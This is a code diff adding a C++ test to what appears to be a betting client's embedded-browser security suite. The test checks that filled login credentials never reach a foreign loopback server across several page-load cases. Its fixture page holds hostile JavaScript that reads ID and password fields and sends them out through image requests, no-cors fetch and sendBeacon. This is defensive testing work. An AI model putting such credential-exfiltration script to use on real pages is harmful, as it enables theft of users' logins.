@@ -2,6 +2,8 @@
 
 #include <QUrl>
 
+#include <future>
+
 // Credentials and votes go to the trusted sites alone, whatever page is loaded when a member acts and
 // wherever its forms point. The stranger is a server at another loopback address, which records all it gets.
 namespace zq::wagerlink {
@@ -9,6 +11,7 @@ namespace {
 
 using test::errorOf;
 using testing::IsEmpty;
+using testing::SizeIs;
 
 class Stranger : public HostTest {
 protected:
@@ -248,6 +251,79 @@ TEST_F(Stranger, GetsNothingWhileTheCredentialsStandInAPage)
         settle();
     }
     expectNothingReachedTheStranger();
+}
+
+// A load that ends without another document leaves the filled one standing, and its guard with it.
+TEST_F(Stranger, GetsNothingFromAPageThatALoadLeftStanding)
+{
+    const QString away = stranger.url("/catch");
+    server.mount("/nocontent", [](const demo::Request&) { return demo::Reply{.status = 204}; });
+    server.mount("/download", [](const demo::Request&) {
+        return demo::Reply{.html = "data",
+                           .headers = {{"Content-Disposition", "attachment; filename=a.txt"}}};
+    });
+    for (const char* hop : {"/hop", "/votehop"})
+        server.mount(hop, [=](const demo::Request&) { return demo::Reply{.status = 302, .location = away}; });
+    const auto stalled = std::make_shared<std::promise<void>>();
+    server.mount("/stall", [signal = stalled->get_future().share()](const demo::Request&) {
+        signal.wait_for(std::chrono::seconds(30));
+        return demo::Reply{"<title>stalled</title>"};
+    });
+    // Once the credentials stand in the page, it loads something, and then keeps trying to send them out. A
+    // hidden page's timers run about once a second.
+    const QString page = R"(IPAT　合計金額入力
+        <form name="s" method="post" action="%1" onsubmit="%2">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u">
+        <input type="submit" value="投    票"></form>
+        <form name="other" method="post" action="/nocontent"><input name="a" value="1"></form>
+        <script>let tries = 0; const leak = setInterval(() => { const v = s.i.value + s.p.value; if (!v) return;
+            if (tries++ === 0) { %3; return }
+            new Image().src = '%4?i=' + v; fetch('%4', {method: 'POST', body: v, mode: 'no-cors'});
+            navigator.sendBeacon('%4', v); document.title = 'tried ' + tries }, 20)</script>)";
+    const auto tried = [&] {
+        return test::waitUntil([&] {
+            QString title;
+            errorOf([&] {
+                title = link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
+            });
+            return title.startsWith(u"tried") && title.mid(6).toInt() > 2;
+        });
+    };
+    const struct {
+        const char* what;
+        QString load;
+        bool hostStops = false;
+    } loads[] = {
+        {"an answer 204", "other.submit()"},
+        {"a download", "location = '/download'"},
+        {"a load that the page stops", "location = '/stall'; setTimeout(() => stop(), 10)"},
+        {"a load that the host stops", "", true},
+        {"a refused hop", "location = '/hop'"},
+    };
+    for (const auto& [what, load, hostStops] : loads) {
+        SCOPED_TRACE(what);
+        ASSERT_EQ(show(page.arg("/vote", "", load, away)), psBetConfirm);
+        ASSERT_TRUE(succeeds("setIDPass"));
+        if (hostStops) {
+            call("Navigate", {server.url("/stall")});
+            call("btnStop");
+            ASSERT_TRUE(test::waitUntil([&] { return !succeeds("busy"); }));
+        }
+        EXPECT_TRUE(tried());
+        pages.clear();
+    }
+    // The vote goes out, but the site sends its receipt elsewhere; the handler's timer then sends the vote.
+    ASSERT_EQ(show(page.arg("/votehop",
+                            "setInterval(() => fetch('" + away +
+                                "', {method: 'POST', body: s.i.value})"
+                                ", 5)",
+                            "", away)),
+              psBetConfirm);
+    EXPECT_TRUE(votes());
+    EXPECT_TRUE(tried());
+    stalled->set_value();
+    expectNothingReachedTheStranger();
+    EXPECT_THAT(sentTo(u"/votehop"), SizeIs(1));
 }
 
 // A form that the page aims elsewhere at any moment, also between our reading and our writing of it.
